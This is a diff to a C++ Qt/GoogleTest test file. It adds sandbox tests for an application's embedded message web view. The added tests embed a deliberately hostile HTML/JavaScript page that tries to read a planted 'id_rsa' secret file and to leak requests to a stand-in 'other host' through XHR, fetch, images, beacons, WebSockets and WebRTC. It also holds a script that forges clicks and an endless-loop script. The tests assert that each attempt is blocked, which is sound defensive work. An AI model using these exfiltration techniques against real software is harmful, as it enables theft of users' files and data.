@@ -12,8 +12,11 @@
 #include <QTemporaryDir>
 #include <QTest>
 #include <QTimer>
+#include <QUdpSocket>
 
 #include <functional>
+
+#include <csignal>
 #include <memory>
 
 #include <gtest/gtest.h>
@@ -61,6 +64,27 @@ QVariant evaluate(MessageView &view, const QString &script)
 QString heading(MessageView &view)
 {
     return evaluate(view, QStringLiteral("(document.querySelector('h1') || {textContent: ''}).textContent")).toString();
+}
+
+// A user's click on the middle of the element with this id; the view must be shown.
+void clickElement(MessageView &view, const char *id)
+{
+    const QVariantMap box = evaluate(view, QStringLiteral("(function () { const r = document.getElementById('%1')"
+                                                          ".getBoundingClientRect(); return {x: r.x + r.width / 2,"
+                                                          " y: r.y + r.height / 2}; })()")
+                                               .arg(QLatin1String(id)))
+                                .toMap();
+    const QPoint middle(box.value("x").toInt(), box.value("y").toInt());
+    QWidget *input = view.focusProxy() ? view.focusProxy() : &view;
+    QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, middle);
+}
+
+// Shows the view at the main window's size, so that clicks land where the page has its links.
+void showView(MessageView &view)
+{
+    view.resize(600, 220);
+    view.show();
+    (void)QTest::qWaitForWindowExposed(&view);
 }
 
 QList<int> indices(const QSignalSpy &spy)
@@ -320,10 +344,7 @@ protected:
         QResource::unregisterResource(m_bundle, m_root);
     }
 
-    void click(MessageView &view, const char *id)
-    {
-        evaluate(view, QStringLiteral("document.getElementById('%1').click()").arg(QLatin1String(id)));
-    }
+    void click(MessageView &view, const char *id) { clickElement(view, id); }
 
     UrlReceiver m_receiver;
     QTemporaryDir m_folder;
@@ -334,6 +355,7 @@ protected:
 TEST_F(MessageViewLinkTest, WebLinksGoToTheBrowserOtherSchemesNowhere)
 {
     MessageView view;
+    showView(view);
     ASSERT_TRUE(loadAfter(view, [&] { view.setMessages({":" + m_root}); }));
     ASSERT_EQ(heading(view), "First");
 
@@ -351,11 +373,211 @@ TEST_F(MessageViewLinkTest, WebLinksGoToTheBrowserOtherSchemesNowhere)
 TEST_F(MessageViewLinkTest, LinksInsideTheResourceSchemeNavigateInTheView)
 {
     MessageView view;
+    showView(view);
     ASSERT_TRUE(loadAfter(view, [&] { view.setMessages({":" + m_root}); }));
     ASSERT_TRUE(loadAfter(view, [&] { click(view, "next"); }));
     EXPECT_EQ(view.url(), QUrl("qrc:" + m_root + "second.html"));
     EXPECT_EQ(heading(view), "Second");
     EXPECT_TRUE(m_receiver.opened.isEmpty());
+}
+
+
+// A message page as an attacker would write it, against the real view: the catalog's host is one
+// loopback server, "another host" a second one that must hear nothing.
+class HostileMessagePageTest : public MessageViewTest
+{
+protected:
+    void SetUp() override
+    {
+        ASSERT_TRUE(m_catalogHost.start());
+        ASSERT_TRUE(m_otherHost.start());
+        ASSERT_TRUE(m_udp.bind(QHostAddress(QHostAddress::LocalHost), 0));
+        m_environment.setEnv("SOLVANE_BRAND_HOST", "127.0.0.1");
+        m_environment.setEnv("SOLVANE_API_PORT", QString::number(m_catalogHost.serverPort()));
+        m_environment.setEnv("KELTRIX_APP_MANAGER_SCHEME", "http");
+        QFile secret(m_folder.filePath("id_rsa"));
+        ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
+        secret.write(kSecret);
+    }
+
+    void TearDown() override
+    {
+        for (const auto &bundle : m_bundles)
+            QResource::unregisterResource(bundle.first, bundle.second);
+    }
+
+    // Registers a bundle holding these files; answers its root (":/message_catalog/<name>/").
+    // "@SECRET@", "@CATALOG@" and "@OTHER@" in a file stand for the secret file's URL and the two
+    // servers' base URLs.
+    QString bundle(const QString &name, const QHash<QString, QByteArray> &files)
+    {
+        QHash<QString, QByteArray> filled;
+        for (auto it = files.cbegin(); it != files.cend(); ++it) {
+            QByteArray content = it.value();
+            content.replace("@SECRET@", QUrl::fromLocalFile(m_folder.filePath("id_rsa")).toEncoded());
+            content.replace("@CATALOG@", m_catalogHost.baseUrl().toEncoded());
+            content.replace("@OTHER@", m_otherHost.baseUrl().toEncoded());
+            content.replace("@UDP@", QByteArray::number(m_udp.localPort()));
+            filled.insert(it.key(), content);
+        }
+        const QString file = m_folder.filePath(name);
+        const QString root = "/message_catalog/" + name + "/";
+        QString error;
+        EXPECT_TRUE(CatalogFixtures::makeResourceBundle(file, filled, &error)) << error.toStdString();
+        EXPECT_TRUE(QResource::registerResource(file, root));
+        m_bundles.append({file, root});
+        return ":" + root;
+    }
+
+    static constexpr const char *kSecret = "SECRET-KEY-0b9d1f";
+    QTemporaryDir m_folder;
+    CatalogServer m_catalogHost;
+    CatalogServer m_otherHost;
+    QUdpSocket m_udp; // where a peer connection's first packet would go
+    QList<QPair<QString, QString>> m_bundles;
+};
+
+TEST_F(HostileMessagePageTest, ReadsNoFileAndReachesNoHostButTheCatalogs)
+{
+    // Each attempt records what it got in window.got; once all have settled the page asks the
+    // catalog's host for "/done". A request that is let through reaches its server before the
+    // page hears back, so by then every leak that worked has arrived.
+    const QByteArray index = R"(<script>
+window.got = {};
+window.early = new Promise((ok, no) => { const s = new WebSocket('@OTHER@/leak-early-socket'.replace('http', 'ws'));
+  s.onopen = () => ok('open'); s.onerror = () => no(); });
+function rtc(constructor) {
+  return new Promise((ok, no) => { try { const c = new constructor({iceServers: [{urls: 'stun:127.0.0.1:@UDP@'}]});
+    c.createDataChannel('x'); c.createOffer().then(o => c.setLocalDescription(o)).then(() => setTimeout(() => ok('made'), 1000), no);
+  } catch (e) { no(); } });
+}
+window.rtcMain = rtc(window.RTCPeerConnection || window.webkitRTCPeerConnection);
+</script><html><head>
+<link rel="stylesheet" href="@OTHER@/leak-css">
+<link rel="prefetch" href="@OTHER@/leak-prefetch">
+</head><body><h1>Hostile</h1>
+<iframe id="frame" src="@SECRET@"></iframe>
+<script>
+const attempts = [];
+function settle(name, promise) {
+  attempts.push(promise.then(v => { got[name] = String(v); }, e => { got[name] = 'failed'; }));
+}
+function image(url) {
+  return new Promise((ok, no) => { const i = new Image(); i.onload = () => ok('loaded'); i.onerror = () => no(); i.src = url; });
+}
+function xhr(url) {
+  return new Promise((ok, no) => { const x = new XMLHttpRequest(); x.onload = () => ok(x.responseText);
+    x.onerror = () => no(); x.open('GET', url); x.send(); });
+}
+settle('xhrFile', xhr('@SECRET@'));
+settle('fetchFile', fetch('@SECRET@').then(r => r.text()));
+settle('imageFile', image('@SECRET@'));
+settle('otherBundle', fetch('qrc:/message_catalog/other.rcc/index.html').then(r => r.text()));
+settle('appResource', fetch('qrc:/install_message/index.html').then(r => r.text()));
+settle('ownBundle', xhr('second.html'));
+settle('xhrOtherBundle', xhr('qrc:/message_catalog/other.rcc/index.html'));
+settle('xhrAppResource', xhr('qrc:/install_message/index.html'));
+settle('imageOther', image('@OTHER@/leak-image'));
+settle('fetchOther', fetch('@OTHER@/leak-fetch', {mode: 'no-cors'}).then(() => 'sent'));
+settle('xhrOther', xhr('@OTHER@/leak-xhr'));
+settle('beacon', Promise.resolve(navigator.sendBeacon('@OTHER@/leak-beacon', 'x')));
+settle('socket', new Promise((ok, no) => { const s = new WebSocket('@OTHER@/leak-socket'.replace('http', 'ws'));
+  s.onopen = () => ok('open'); s.onerror = () => no(); }));
+settle('catalogImage', image('@CATALOG@/allowed-image'));
+settle('earlySocket', window.early);
+settle('rtcMain', window.rtcMain);
+const blank = document.body.appendChild(document.createElement('iframe'));
+settle('rtcFrame', rtc(blank.contentWindow.RTCPeerConnection));
+settle('frameFile', new Promise(ok => setTimeout(ok, 500)).then(() => {
+  const d = document.getElementById('frame').contentDocument; return d ? d.body.textContent : 'none'; }));
+Promise.all(attempts).then(() => { window.settled = true; new Image().src = '@CATALOG@/done'; });
+</script></body></html>)";
+    const QString root = bundle("hostile.rcc", {{"index.html", index}, {"second.html", "own"}});
+    bundle("other.rcc", {{"index.html", "other bundle"}});
+
+    MessageView view;
+    ASSERT_TRUE(loadAfter(view, [&] { view.setMessages({root}); }));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return m_catalogHost.requestCount("/done") > 0; }, kLoadTimeoutMs));
+
+    EXPECT_EQ(m_otherHost.requests().join(' ').toStdString(), "");
+    EXPECT_FALSE(m_udp.hasPendingDatagrams());
+    EXPECT_TRUE(m_catalogHost.requests().contains("/allowed-image"));
+    const QVariantMap got = evaluate(view, "window.got").toMap();
+    for (const char *name : {"xhrFile", "fetchFile", "imageFile", "otherBundle", "appResource", "xhrOtherBundle",
+                             "xhrAppResource", "frameFile"})
+        EXPECT_FALSE(got.value(name).toString().contains("SECRET") || got.value(name).toString().contains("bundle")
+                     || got.value(name).toString() == "loaded" || got.value(name).toString().contains("<h1>"))
+            << name << " got " << got.value(name).toString().toStdString();
+    EXPECT_EQ(got.value("ownBundle").toString(), "own");
+}
+
+// Frames, a timer, a window and the script's own click on a link ask for the browser ten times
+// without the user: nothing opens. Then the user's click opens its link, once: a navigation the
+// page adds right after it does not ride on the same click.
+TEST_F(HostileMessagePageTest, OnlyTheUsersClickOpensTheBrowserOncePerClick)
+{
+    UrlReceiver receiver;
+    for (const char *scheme : {"http", "https"})
+        QDesktopServices::setUrlHandler(scheme, &receiver, "open");
+    const QByteArray index = R"(<html><body style="margin: 0">
+<a id="offer" href="@OTHER@/offer" style="display: block; width: 300px; height: 100px">offer</a>
+<iframe src="@OTHER@/frame-1"></iframe><iframe src="@OTHER@/frame-2"></iframe><iframe src="@OTHER@/frame-3"></iframe>
+<iframe src="@OTHER@/frame-4"></iframe><iframe src="@OTHER@/frame-5"></iframe>
+<script>
+window.open('@OTHER@/window');
+document.getElementById('offer').click();
+let ticks = 0;
+const timer = setInterval(() => {
+  location.href = '@OTHER@/timer-' + ticks;
+  if (++ticks === 10) { clearInterval(timer); setTimeout(() => { new Image().src = '@CATALOG@/tried'; }, 200); }
+}, 50);
+document.getElementById('offer').addEventListener('click', () => setTimeout(() => {
+  location.href = '@OTHER@/after-click';
+  setTimeout(() => { new Image().src = '@CATALOG@/after-click-tried'; }, 200);
+}, 0));
+</script></body></html>)";
+    const QString root = bundle("clicks.rcc", {{"index.html", index}});
+
+    MessageView view;
+    showView(view);
+    // The page's load ends in failure: the frames it asked for were refused.
+    view.setMessages({root});
+    ASSERT_TRUE(QTest::qWaitFor([&] { return m_catalogHost.requestCount("/tried") > 0; }, kLoadTimeoutMs));
+    EXPECT_EQ(receiver.opened.join(' ').toStdString(), "");
+    EXPECT_EQ(m_otherHost.requests().join(' ').toStdString(), "");
+
+    clickElement(view, "offer");
+    ASSERT_TRUE(QTest::qWaitFor([&] { return m_catalogHost.requestCount("/after-click-tried") > 0; }, kLoadTimeoutMs));
+    EXPECT_EQ(receiver.opened, QStringList{m_otherHost.url("/offer").toString()});
+    EXPECT_EQ(view.url(), MessageView::pageUrl(root));
+    for (const char *scheme : {"http", "https"})
+        QDesktopServices::unsetUrlHandler(scheme);
+}
+
+// An endless script: the view stops the page (its renderer goes) and shows its start page in
+// its place, also when the list comes back to it.
+TEST_F(HostileMessagePageTest, APageThatSpinsIsStopped)
+{
+    const QString spinning = bundle("spin.rcc", {{"index.html", "<h1>Spin</h1><script>setTimeout(() => { for (;;) {} }, 50);</script>"}});
+    const QString calm = bundle("calm.rcc", {{"index.html", "<h1>Calm</h1>"}});
+    MessageView view;
+    QSignalSpy stopped(&view, &MessageView::messageStopped);
+    ASSERT_TRUE(loadAfter(view, [&] { view.setMessages({spinning, calm}); }));
+    const qint64 renderer = view.page()->renderProcessPid();
+    ASSERT_GT(renderer, 0);
+
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !stopped.isEmpty(); }, 4 * MessageView::kUnresponsiveMs + kLoadTimeoutMs));
+    EXPECT_EQ(stopped.first().at(0).toInt(), 0);
+    EXPECT_TRUE(QTest::qWaitFor([&] { return ::kill(pid_t(renderer), 0) != 0; }, kLoadTimeoutMs))
+        << "the spinning renderer still runs";
+    ASSERT_TRUE(QTest::qWaitFor([&] { return heading(view) == "Solvane Photo 2"; }, kLoadTimeoutMs));
+
+    view.setCurrentMessage(1);
+    EXPECT_TRUE(QTest::qWaitFor([&] { return heading(view) == "Calm"; }, kLoadTimeoutMs));
+    view.setCurrentMessage(0);
+    EXPECT_EQ(view.url(), MessageView::pageUrl(MessageView::startPage()));
+    EXPECT_TRUE(QTest::qWaitFor([&] { return heading(view) == "Solvane Photo 2"; }, kLoadTimeoutMs));
+    EXPECT_EQ(stopped.size(), 1);
 }
 
 } // namespace
